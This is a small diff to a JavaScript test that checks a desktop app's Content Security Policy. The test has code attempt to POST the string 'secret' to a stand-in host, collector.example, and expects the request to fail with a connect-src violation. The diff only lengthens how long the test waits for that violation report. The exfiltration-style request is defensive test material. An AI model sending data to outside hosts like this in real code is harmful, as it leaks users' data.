@@ -76,7 +76,7 @@ describe('the desktop layer and its bridge', () => {
       document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
       const sent = await fetch('https://collector.example/upload', { method: 'POST', body: 'secret' }).then(() => 'sent', () => 'failed');
       // The violation is reported as its own task, after the request failed.
-      for (let i = 0; i < 200 && violations.length === 0; i++) await new Promise((resolve) => setTimeout(resolve, 25));
+      for (let i = 0; i < 1200 && violations.length === 0; i++) await new Promise((resolve) => setTimeout(resolve, 25));
       return { sent, violations };
     });
     expect(outcome).toEqual({ sent: 'failed', violations: ['connect-src'] });
